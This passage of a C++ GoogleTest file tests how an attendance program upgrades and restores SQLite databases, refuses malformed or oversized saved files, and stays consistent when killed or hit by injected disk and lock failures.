        "StartDate TEXT, EndDate TEXT); INSERT INTO HolidayConfig VALUES ('Fete', '2026-03-20', '2026-03-20');"
        "DROP INDEX CheckPoint_CheckPointID; CREATE INDEX CheckPoint_CheckPointID ON CheckPoint (CheckPointID COLLATE "
        "NOCASE)");
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);

    EXPECT_THAT(Sql("SELECT * FROM FillCheck"), ElementsAre("ann||0|2026-03-09 08:00:00|"));
    EXPECT_THAT(Sql("SELECT * FROM BaseConfig"), ElementsAre(testing::MatchesRegex(R"(1\|26\|1\|0\|.*\|Acme\|1)")));
    EXPECT_THAT(Sql("SELECT * FROM AdjustDepartRecode"), IsEmpty());
    EXPECT_THAT(Sql("SELECT name FROM pragma_index_list('FillCheck')"), testing::Not(IsEmpty()));
    EXPECT_THAT(Sql("PRAGMA user_version"), ElementsAre(std::to_string(Tryssel::SchemaVersion)));
    EXPECT_THAT(Sql("SELECT * FROM HolidayConfig"), ElementsAre("Fete|2026-03-20|2026-03-20"));
    EXPECT_THAT(Sql("SELECT sql FROM sqlite_schema WHERE name IN ('HolidayConfig', 'CheckPoint_CheckPointID')"),
                testing::UnorderedElementsAre("CREATE TABLE HolidayConfig (HolidayName TEXT DEFAULT '', StartDate TEXT "
                                              "DEFAULT '', EndDate TEXT DEFAULT '')",
                                              "CREATE INDEX [CheckPoint_CheckPointID] ON CheckPoint (CheckPointID)"));
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);
}

// A database from before the days collected after they ended were kept starts, and is restored, with the table that
// keeps them and with every row. As the older version did, it takes a day that is over and has swipes for collected,
// so that the day can still be recalculated once the host keeps its logs no longer; a day not over yet it does not.
TEST_F(HostProgram, UpgradesADatabaseWithoutTheCollectedDaysAsItStartsAndAsItIsRestored)
{
    const auto allRows = [] {
        Rows rows;
        for (const std::string& table : Sql("SELECT name FROM sqlite_master WHERE type = 'table' ORDER BY 1"))
            std::ranges::copy(Sql("SELECT '" + table + "', * FROM " + table), std::back_inserter(rows));
        return rows;
    };
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);
    AddFillChecks(2);
    Sql("INSERT INTO OriginalRecord VALUES ('ann', 'office', '2026-03-09 08:55:00', 1, 'card', 3);"
        "INSERT INTO OriginalRecord VALUES ('ann', 'office', '2099-03-09 08:55:00', 1, 'card', 3);"
        "INSERT INTO AttendanceDetail (PersonGUID, AttendenceDate, Period) VALUES ('ann', '2026-03-09 00:00:00', "
        "'day')");
    const std::string older = DatabaseAfter("DROP TABLE CollectedDay; PRAGMA user_version = 2");
    WriteFile(SitePath("Attendance"), older);
    Rows rows = allRows();
    ASSERT_THAT(rows, testing::Contains("OriginalRecord|ann|office|2026-03-09 08:55:00|1|card|3"));
    const auto afterCollectedDays = [](const std::string& row) {
        return row.substr(0, row.find('|')) > "CollectedDay";
    };
    rows.insert(std::ranges::find_if(rows, afterCollectedDays), "CollectedDay|2026-03-09");

    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);
    EXPECT_THAT(Sql("PRAGMA user_version"), ElementsAre("3"));
    EXPECT_THAT(Sql("SELECT sql FROM sqlite_master WHERE name = 'CollectedDay'"),
                ElementsAre("CREATE TABLE CollectedDay (CollectedDate TEXT DEFAULT '')"));
    EXPECT_EQ(allRows(), rows);

    WriteFile(SitePath("saved/Attendance"), older);
    Sql("DELETE FROM FillCheck");
    ASSERT_EQ(RunHost({"--restore", SitePath("saved/Attendance")}).Status, 0);
    EXPECT_THAT(Sql("PRAGMA user_version"), ElementsAre("3"));
    EXPECT_EQ(allRows(), rows);
}

TEST_F(HostProgram, RestoresASavedDatabaseWholeOrNotAtAll)
{
    const QString saved = SitePath("old? 100%/2026-Attendance");
    for (const auto& [content, reason] : BadDatabases()) {
        SCOPED_TRACE(reason);
        WriteFile(saved, content);
        ExpectRefusal({"--restore", saved}, reason);
    }

    // Reading the view would run its SQL.
    WriteFile(saved, DatabaseAfter("DELETE FROM FillCheck; DROP TABLE OvertimeStatistics; CREATE VIEW "
                                   "OvertimeStatistics AS SELECT abs(-9223372036854775807 - 1) AS Duration"));
    ExpectRefusal({"--restore", saved}, "unknown view OvertimeStatistics");
    WriteFile(saved, DatabaseAfter("DROP TABLE AdjustDepartRecode; CREATE TABLE AdjustDepartRecode (PerosonGUID TEXT "
                                   "PRIMARY KEY, LastAdjustTimeT INTEGER) WITHOUT ROWID; PRAGMA user_version = 0"));
    ExpectRefusal({"--restore", saved},
                  "not an attendance database: table AdjustDepartRecode is a WITHOUT ROWID table, which this program "
                  "never makes");

    const std::string older = DatabaseAfter("DELETE FROM FillCheck WHERE Remark <> '7'; DROP TABLE HolidayConfig");
    WriteFile(SitePath("attendance"), older);
    ExpectRefusal({"--restore", SitePath("attendance")}, "ends in \"Attendance\"");

    Sql("INSERT INTO HolidayConfig VALUES ('Later', '2026-05-01 00:00:00', '2026-05-01 23:59:59')");
    WriteFile(saved, older);
    EXPECT_EQ(RunHost({"--restore", saved}).Status, 0);
    EXPECT_THAT(Sql("SELECT PersonGUID, Remark FROM FillCheck"), testing::UnorderedElementsAre("ann|7", "bob|7"));
    EXPECT_THAT(Sql("SELECT * FROM HolidayConfig"), IsEmpty());
    EXPECT_EQ(ReadFile(saved), older);
}

TEST_F(HostProgram, ARestoreRefusesATextLongerThanItsPageTakesWithItsTableAndRow)
{
    // Characters count, not bytes.
    const auto text = [](int characters) {
        std::string text = "'";
        for (int character = 0; character < characters; ++character)
            text += "\u00E9";
        return text + "'";
    };
    const auto statements = [&](int over) {
        return std::vector<std::string>{
            "UPDATE BaseConfig SET CompanyName = " + text(128 + over),
            // A sign that an older version stored as bytes still to convert.
            "UPDATE BaseConfig SET WeekEndSign = 'NEEDC" + std::string(10 + over, 'x') + "'",
            "INSERT INTO HolidayConfig VALUES ('New Year', '2026-01-01 00:00:00', '2026-01-01 23:59:59'), (" +
                text(64 + over) + ", '2026-05-01 00:00:00', '2026-05-01 23:59:59')",
            "INSERT INTO CheckPoint VALUES ('gate', 'Gate', 3, '', " + text(256 + over) + ")",
            "INSERT INTO FillCheck VALUES ('ann', 'office', 0, '2026-03-09 08:00:00', zeroblob(" +
                std::to_string(256 + over) + "))",
            "INSERT INTO OriginalRecord VALUES ('ann', 'office', '2026-03-09 08:00:00', 1, " + text(300 + over) +
                ", 3)",
            // A number's longest text is "-1.79769313486232e+308".
            "INSERT INTO OvertimeStatistics VALUES ('ann', 'office', '2026-03-09 00:00:00', zeroblob(" +
                std::to_string(22 + over) + "), 0)",
            // The name of a shift at its limit, as a department's schedule names it in the results.
            "INSERT INTO AttendanceDetail (PersonGUID, DepartmentGUID, AttendenceDate, Shift, Period) VALUES ('ann', "
            "'office', '2026-03-09 00:00:00', 'Department Shift Schedule(' || " +
                text(64) +
                " || ')', 'day'), "
                "('bob', 'office', '2026-03-09 00:00:00', " +
                text(128 + over) + ", 'day')",
        };
    };
    const char* reasons[] = {
        "BaseConfig, row 1: the CompanyName has more than 128 characters",
        "BaseConfig, row 1: the WeekEndSign has more than 15 characters",
        "HolidayConfig, row 2: the HolidayName has more than 64 characters",
        "CheckPoint, row 1: the CheckPointDesc has more than 256 characters",
        "FillCheck, row 1: the Remark has more than 256 characters",
        "OriginalRecord, row 1: the CardID has more than 300 characters",
        "OvertimeStatistics, row 1: the Duration has more than 22 characters",
        "AttendanceDetail, row 2: the Shift has more than 128 characters",
    };
    const QString saved = SitePath("saved/Attendance");
    const std::string sound = ReadFile(SitePath("Attendance"));
    // Written into the site's own database by hand, it is refused at the start as well.
    const auto expectRefusedAtStart = [&](const std::string& content, const std::string& reason) {
        WriteFile(SitePath("Attendance"), content);
        ExpectRefusal({}, "/Attendance: " + reason + ", more than its pages take");
        WriteFile(SitePath("Attendance"), sound);
    };
    for (std::size_t at = 0; at < std::size(reasons); ++at) {
        SCOPED_TRACE(reasons[at]);
        const std::string content = DatabaseAfter(statements(1)[at]);
        WriteFile(saved, content);
        ExpectRefusal({"--restore", saved}, "saved/Attendance: " + std::string(reasons[at]) +
                                                ", more than its pages take; nothing was restored");
        expectRefusedAtStart(content, reasons[at]);
    }
    // A holiday name of 200 MB, which the list of holidays would lay out at every start.
    const std::string hugeName =
        DatabaseAfter("INSERT INTO HolidayConfig VALUES (replace(hex(zeroblob(100000000)), '0', 'x'), "
                      "'2026-05-01 00:00:00', '2026-05-01 23:59:59')");
    WriteFile(saved, hugeName);
    ExpectRefusal({"--restore", saved}, "HolidayConfig, row 1: the HolidayName has more than 64 characters");
    expectRefusedAtStart(hugeName, "HolidayConfig, row 1: the HolidayName has more than 64 characters");

    std::string all;
    for (const std::string& statement : statements(0))
        all += statement + ";";
    WriteFile(saved, DatabaseAfter(all));
    const Outcome restored = RunHost({"--restore", saved});
    ASSERT_EQ(restored.Status, 0) << restored.Errors;
    EXPECT_THAT(Sql("SELECT length(HolidayName) FROM HolidayConfig"), ElementsAre("8", "64"));
    EXPECT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_THAT(Sql("SELECT WeekEndSign FROM BaseConfig"), ElementsAre("xxxxxxxxxx"));
}

// SQLite refuses to read a value larger than any that the program stores, even to measure it: the check finds its
// row and column without reading it.
TEST_F(HostProgram, RefusesAResultTooLargeToBeReadByItsTableRowAndColumn)
{
    Sql("INSERT INTO AttendanceDetail (PersonGUID, AttendenceDate, Shift, Period) VALUES ('ann', "
        "'2026-03-09 00:00:00', 'Day', 'morning'), ('bob', '2026-03-09 00:00:00', 'Day', hex(zeroblob(10000000)))");
    const std::string reason = "AttendanceDetail, row 2: the Period has more than 64 characters, more than its pages "
                               "take";
    ExpectRefusal({}, "/Attendance: " + reason);

    const QString saved = SitePath("saved/Attendance");
    WriteFile(saved, ReadFile(SitePath("Attendance")));
    ExpectRefusal({"--restore", saved}, "saved/Attendance: " + reason + "; nothing was restored");

    // Above the size that the start reads whole, the results are left to the searches that read them.
    Sql("UPDATE AttendanceDetail SET Shift = hex(zeroblob(10000000)) WHERE PersonGUID = 'ann'");
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);
}

TEST_F(HostProgram, RefusesASavedFileWhoseLogIsNoRegularFileByItsName)
{
    AddFillChecks(1);
    const QString saved = SitePath("saved/Attendance");
    WriteFile(saved, ReadFile(SitePath("Attendance")));
    for (const QString suffix : {"-wal", "-journal"}) {
        SCOPED_TRACE(suffix.toStdString());
        ASSERT_EQ(mkfifo(qPrintable(saved + suffix), 0600), 0);
        ExpectRefusal({"--restore", saved}, (saved + suffix).toStdString() +
                                                ": it is not a regular file, so it is not read; nothing was "
                                                "restored");
        ASSERT_TRUE(QFile::remove(saved + suffix));
    }
}

TEST_F(HostProgram, StartsAndRestoresADatabaseWithTheStatisticsOfAnAnalysis)
{
    AddFillChecks(20);
    // SQLite of another build keeps samples of the indexes as well.
    Sql("ANALYZE; PRAGMA writable_schema = ON; CREATE TABLE sqlite_stat4(tbl,idx,neq,nlt,ndlt,sample)");
    ASSERT_THAT(Sql("SELECT count(*) FROM sqlite_stat1 WHERE tbl = 'FillCheck'"), ElementsAre("2"));
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);

    const QString saved = SitePath("saved/Attendance");
    WriteFile(saved, ReadFile(SitePath("Attendance")));
    Sql("DELETE FROM FillCheck");
    const Outcome restored = RunHost({"--restore", saved});
    ASSERT_EQ(restored.Status, 0) << restored.Errors;
    EXPECT_THAT(Sql("SELECT count(*) FROM FillCheck"), ElementsAre("40"));
}

TEST_F(HostProgram, ARestoreKilledAtAnyStepLeavesTheFormerDatabaseOrTheSavedOne)
{
    AddFillChecks(1);
    const QString saved = SitePath("saved/Attendance");
    WriteFile(saved, DatabaseAfter("DELETE FROM FillCheck WHERE PersonGUID = 'bob'"));
    const Files crashed = DatabaseWithItsLatestRowsInItsLog();
    ASSERT_FALSE(HasFailure());

    struct Site
    {
        const char* Name;
        Files Database;
        Rows Former;
    };
    const Site sites[] = {
        {"a database whose latest rows are in its log", crashed, {"ann", "ann", "bob"}},
        {"no database", {}, {}},
    };
    for (const Site& site : sites) {
        for (int step = 1;; ++step) {
            SCOPED_TRACE(std::string(site.Name) + ", killed at step " + std::to_string(step));
            RemoveRestoreFolders();
            for (const QString suffix : {"", "-wal", "-shm"})
                QFile::remove(SitePath("Attendance" + suffix));
            for (const auto& [path, content] : site.Database)
                WriteFile(path, content);

            const bool wasKilled = RunHostKilledAtStep(step, {"--restore", saved}).Status == -1;
            const bool isLeft = !QDir(SitePath()).entryList({"restoring-*"}, QDir::Dirs).isEmpty();
            if (!QFile::exists(SitePath("Attendance")) && !isLeft) {
                ASSERT_TRUE(wasKilled);
                EXPECT_THAT(QDir(SitePath()).entryList({"replaced-*"}, QDir::Dirs), IsEmpty());
                continue;
            }
            if (!QFile::exists(SitePath("Attendance"))) {
                ASSERT_TRUE(wasKilled);
                const Outcome refused = RunHost();
                EXPECT_EQ(refused.Status, 1);
                EXPECT_THAT(refused.Errors, HasSubstr("is left by a restore that was cut short; restore again\n"));
                EXPECT_EQ(std::ranges::count(refused.Errors, '\n'), 1) << refused.Errors;
                EXPECT_FALSE(QFile::exists(SitePath("Attendance")));
                continue;
            }

            ASSERT_TRUE(m_host.Start()) << m_host.Errors();
            EXPECT_EQ(m_host.Stop().Status, 0);
            EXPECT_THAT(QDir(SitePath()).entryList({"restoring-*"}, QDir::Dirs), IsEmpty());
            const Rows rows = RowsOf(SitePath("Attendance"));
            const bool isRestored = rows == Rows{"ann"};
            EXPECT_TRUE(isRestored || rows == site.Former) << testing::PrintToString(rows);
            if (isRestored && !site.Database.empty()) {
                EXPECT_EQ(RowsOf(SitePath("replaced-1/Attendance")), site.Former);
            }
            if (!wasKilled) {
                EXPECT_EQ(rows, Rows{"ann"});
                break;
            }
        }
    }
}

TEST_F(HostProgram, ARestoreWhoseDiskFailsAtAnyStepSaysWhatItDidAndLosesNothing)
{
    AddFillChecks(1);
    const QString saved = SitePath("saved/Attendance");
    WriteFile(saved, DatabaseAfter("DELETE FROM FillCheck WHERE PersonGUID = 'bob'"));
    // The restore takes the former database's log away from the site for a while.
    const Files former = DatabaseWithItsLatestRowsInItsLog();
    ASSERT_FALSE(HasFailure());
    const Rows formerRows{"ann", "ann", "bob"};

    // A full disk fails only the calls that may need room.
    const std::pair<const char*, const char*> faults[] = {
        {"rename", "EIO"}, {"fsync", "EIO"},     {"fdatasync", "EIO"}, {"link", "EIO"},         {"unlink", "EIO"},
        {"rmdir", "EIO"},  {"rename", "ENOSPC"}, {"fsync", "ENOSPC"},  {"fdatasync", "ENOSPC"}, {"link", "ENOSPC"},
    };
    for (const auto& [systemCall, error] : faults) {
        for (int n = 1;; ++n) {
            SCOPED_TRACE(std::string(systemCall) + " " + std::to_string(n) + " fails with " + error);
            RemoveRestoreFolders();
            QFile::remove(SitePath("rollcall.log"));
            for (const auto& [path, content] : former)
                WriteFile(path, content);

            std::optional<CFailingCall> failing(std::in_place, systemCall, n, QStringList(), error);
            const Outcome outcome = RunHost({"--restore", saved});
            const std::string struckCall = failing->StruckCall();
            const bool struck = !struckCall.empty();
            failing.reset();
            if (!struck) {
                EXPECT_EQ(outcome.Status, 0) << outcome.Errors;
                EXPECT_EQ(RowsOf(SitePath("replaced-1/Attendance")), formerRows);
                break;
            }
            ASSERT_NE(outcome.Status, -1) << outcome.Errors;
            // The new database, its log, which the plug-in writes as it starts on it, or what the former one's log
            // held, may not have reached the disk: before the new one is in place nothing is restored, and after
            // that the output warns.
            static const std::regex databaseFile(R"(sync\(\d+<[^>]*/restoring-[^/>]*/Attendance(\.new|-wal)?>\))");
            const std::string former = "sync\\(\\d+<" + SitePath("Attendance").toStdString() + "(-wal)?>\\)";
            if (std::regex_search(struckCall, databaseFile) || std::regex_search(struckCall, std::regex(former))) {
                EXPECT_TRUE(outcome.Status == 1 || !outcome.Errors.empty()) << struckCall << outcome.Output;
            }
            // In a clerk's words: what could not be done to which file, and why.
            EXPECT_THAT(outcome.Errors, testing::Not(HasSubstr("filesystem error"))) << outcome.Errors;
            // A folder whose sync failed is named, whether the restore was done or not. SQLite syncs folders with
            // fdatasync and goes on when that fails; the restore syncs each of them itself after that.
            const std::regex folder("fsync\\(\\d+<(" + SitePath().toStdString() +
                                    "(/(restoring|replaced)-[^/>]*)?)>\\)");
            if (std::smatch synced; std::regex_search(struckCall, synced, folder)) {
                EXPECT_THAT(outcome.Errors, HasSubstr("cannot sync " + synced[1].str())) << struckCall;
            }
            const std::string log = ReadFile(SitePath("rollcall.log"));
            if (outcome.Status == 0) {
                // Done: the former database is where the output says.
                const std::size_t kept = outcome.Output.find("The former database is kept in ");
                ASSERT_NE(kept, std::string::npos) << outcome.Output << outcome.Errors;
                const std::string folder =
                    outcome.Output.substr(kept + 31, outcome.Output.find_first_of(",\n", kept) - kept - 31);
                EXPECT_EQ(RowsOf(QString::fromStdString(folder + "/Attendance")), formerRows) << folder;
                EXPECT_EQ(RowsOf(SitePath("Attendance")), Rows{"ann"});
            } else {
                // Not done: nothing changed, and the site's log says why.
                EXPECT_EQ(std::ranges::count(outcome.Errors, '\n'), 1) << outcome.Errors;
                EXPECT_THAT(log,
                            HasSubstr(outcome.Errors.substr(outcome.Errors.find(": ") + 2,
                                                            outcome.Errors.size() - outcome.Errors.find(": ") - 3)));
                EXPECT_THAT(QDir(SitePath()).entryList({"replaced-*"}, QDir::Dirs), IsEmpty());
            }

            // The next start finishes what the restore left, and finds what the restore said.
            ASSERT_TRUE(m_host.Start()) << m_host.Errors();
            EXPECT_EQ(m_host.Stop().Status, 0);
            EXPECT_THAT(QDir(SitePath()).entryList({"restoring-*"}, QDir::Dirs), IsEmpty());
            EXPECT_EQ(RowsOf(SitePath("Attendance")), outcome.Status == 0 ? Rows{"ann"} : formerRows);
            if (outcome.Status == 0) {
                EXPECT_EQ(RowsOf(SitePath("replaced-1/Attendance")), formerRows);
            }
        }
    }
}

TEST_F(HostProgram, SaysWhichLockFailedWhenTheRestoresCopyCannotBeUnlocked)
{
    const QString saved = SitePath("saved/Attendance");
    WriteFile(saved, DatabaseAfter("DELETE FROM FillCheck"));
    // An unlock of the copy's index of its log that fails leaves SQLite holding the lock in its own books, and every
    // later connection would wait for it as for another program.
    const std::regex copysUnlock(
        R"(^\d+ +fcntl\(\d+<[^>]*/restoring-[^/>]*/Attendance-shm>, F_SETLK, \{l_type=F_UNLCK)");
    std::vector<int> unlocks;
    {
        const CFailingCall tracing("fcntl", 65535);
        const Outcome outcome = RunHost({"--restore", saved});
        ASSERT_EQ(outcome.Status, 0) << outcome.Errors;
        std::map<std::string, int> callsByProcess;
        std::istringstream calls(tracing.Calls());
        for (std::string call; std::getline(calls, call);) {
            // A call cut short by another thread's is finished on a line of its own, which is no further call.
            if (call.find(" fcntl(") == std::string::npos)
                continue;
            const int n = ++callsByProcess[call.substr(0, call.find(' '))];
            if (std::regex_search(call, copysUnlock))
                unlocks.push_back(n);
        }
    }
    ASSERT_FALSE(unlocks.empty()) << "the copy was never unlocked";
    bool refused = false;
    for (const int n : unlocks) {
        SCOPED_TRACE(n);
        RemoveRestoreFolders();
        const CFailingCall failing("fcntl", n);
        const Outcome outcome = RunHost({"--restore", saved});
        ASSERT_THAT(failing.StruckCall(), HasSubstr("F_UNLCK"));
        // The plug-in that fails to start on the copy names the failed lock in the log alone.
        if (outcome.Status == 0 || outcome.Errors.find("did not start") != std::string::npos)
            continue;
        EXPECT_THAT(outcome.Errors, testing::ContainsRegex("the lock of [^ ]*/restoring-[^/ ]*/Attendance-shm failed "
                                                           "\\(Input/output error\\); nothing was restored"));
        EXPECT_THAT(outcome.Errors, testing::Not(HasSubstr("in use")));
        refused = true;
        break;
    }
    EXPECT_TRUE(refused) << "no failed unlock kept the copy from being restored";
    RemoveRestoreFolders();
}

TEST_F(HostProgram, RestoresTheLatestRowsOfASavedDatabaseFromItsLogAndLeavesNothingBesideIt)
{
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
                                       "ann,plant,1001,Ann Archer,F,Clerk,2020-01-06\n");
    ASSERT_TRUE(WaitUntil([] { return !Sql("SELECT 1 FROM AdjustDepartRecode").empty(); }));
    m_host.Stop(SIGKILL);
    ASSERT_TRUE(QDir().mkpath(SitePath("saved")));
    for (const QString suffix : {"", "-wal"})
        ASSERT_TRUE(QFile::rename(SitePath("Attendance" + suffix), SitePath("saved/Attendance" + suffix)));
    QFile::remove(SitePath("Attendance-shm"));
    const QDir saved(SitePath("saved"));
    const QStringList savedFiles = saved.entryList(QDir::Files);
    const std::string log = ReadFile(SitePath("saved/Attendance-wal"));

    const Outcome outcome = RunHost({"--restore", SitePath("saved/Attendance")});
    ASSERT_EQ(outcome.Status, 0) << outcome.Errors;
    EXPECT_THAT(Sql("SELECT PerosonGUID FROM AdjustDepartRecode"), ElementsAre("ann"));
    EXPECT_EQ(saved.entryList(QDir::Files), savedFiles);
    EXPECT_TRUE(ReadFile(SitePath("saved/Attendance-wal")) == log) << "the saved log changed";
}

TEST_F(HostProgram, RestoresASavedDatabaseAsItWasLastCommittedWhenAWriterCrashedInTheMiddleOfAChange)
{
    AddFillChecks(1);
    const QString saved = SitePath("saved/Attendance");
    WriteFile(saved, DatabaseAfter("DELETE FROM FillCheck WHERE PersonGUID = 'bob'"));
    // A writer in rollback-journal mode whose change is too large for its cache writes part of it into the file
    // before it commits, and keeps the former pages in the journal; then it crashes.
    const pid_t writer = fork();
    if (writer == 0) {
        sqlite3* database = nullptr;
        sqlite3_open(qUtf8Printable(saved), &database);
        sqlite3_exec(database,
                     "PRAGMA journal_mode = DELETE; PRAGMA cache_size = 2; BEGIN; DELETE FROM FillCheck;"
                     "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 5000) INSERT INTO"
                     " FillCheck SELECT 'eve', 'office', 0, '2026-03-09 08:00:00', printf('%0200d', i) FROM n",
                     nullptr, nullptr, nullptr);
        std::raise(SIGKILL);
    }
    int status = 0;
    ASSERT_EQ(waitpid(writer, &status, 0), writer);
    ASSERT_TRUE(WIFSIGNALED(status));
    ASSERT_GT(QFileInfo(saved + "-journal").size(), 0) << "the writer left no journal";
    const Files savedFiles = [&] {
        Files files;
        for (const QString& name : QDir(SitePath("saved")).entryList(QDir::Files))
            files[name] = ReadFile(SitePath("saved/" + name));
        return files;
    }();

    // The change is taken back on a copy in the site: a failure of the site's disk meanwhile is the copy's, and the
    // sound saved file is not blamed.
    for (int n = 1;; ++n) {
        RemoveRestoreFolders();
        const CFailingCall failing("pwrite64", n);
        const Outcome outcome = RunHost({"--restore", saved});
        const std::string struckCall = failing.StruckCall();
        ASSERT_FALSE(struckCall.empty()) << "no write of the copy failed";
        if (struckCall.find("/Attendance-saved>") == std::string::npos)
            continue;
        EXPECT_EQ(outcome.Status, 1);
        EXPECT_THAT(outcome.Errors, HasSubstr("/Attendance-saved: disk I/O error; nothing was restored"));
        EXPECT_THAT(outcome.Errors, testing::Not(HasSubstr(saved.toStdString() + ":"))) << outcome.Errors;
        break;
    }
    RemoveRestoreFolders();

    const Outcome outcome = RunHost({"--restore", saved});
    ASSERT_EQ(outcome.Status, 0) << outcome.Errors;
    EXPECT_THAT(Sql("SELECT PersonGUID FROM FillCheck"), ElementsAre("ann"));
    Files after;
    for (const QString& name : QDir(SitePath("saved")).entryList(QDir::Files))
        after[name] = ReadFile(SitePath("saved/" + name));
    EXPECT_TRUE(after == savedFiles) << "the saved file or its journal changed";
}

TEST_F(HostProgram, RestoresOntoASiteWhoseDatabaseIsMissingOrDamagedAndKeepsWhatWasThere)
{
    AddFillChecks(1);
    const QString saved = SitePath("saved-Attendance");
    ASSERT_TRUE(QFile::rename(SitePath("Attendance"), saved));
    WriteFile(SitePath("bad-Attendance"), "a letter");
    ExpectRefusal({"--restore", SitePath("bad-Attendance")}, "not a database");

    Files expected = SiteFiles();
    ASSERT_EQ(RunHost({"--restore", saved}).Status, 0);
    expected[SitePath("Attendance")] = ReadFile(SitePath("Attendance"));
    EXPECT_TRUE(SiteFiles() == expected) << "the database file alone is added";

    for (const QString folder : {"replaced-1", "replaced-2"}) {
        WriteFile(SitePath("Attendance"), "damaged");
        WriteFile(SitePath("Attendance-wal"), "its log");
        ExpectRefusal({"--restore", SitePath("bad-Attendance")}, "not a database");

        const Outcome outcome = RunHost({"--restore", saved});
        ASSERT_EQ(outcome.Status, 0) << outcome.Errors;
        EXPECT_THAT(outcome.Output, HasSubstr(folder.toStdString()));
        EXPECT_EQ(ReadFile(SitePath(folder + "/Attendance")), "damaged");
        EXPECT_EQ(ReadFile(SitePath(folder + "/Attendance-wal")), "its log");
        EXPECT_THAT(Sql("SELECT PersonGUID FROM FillCheck ORDER BY 1"), ElementsAre("ann", "bob"));
    }
}

} // namespace
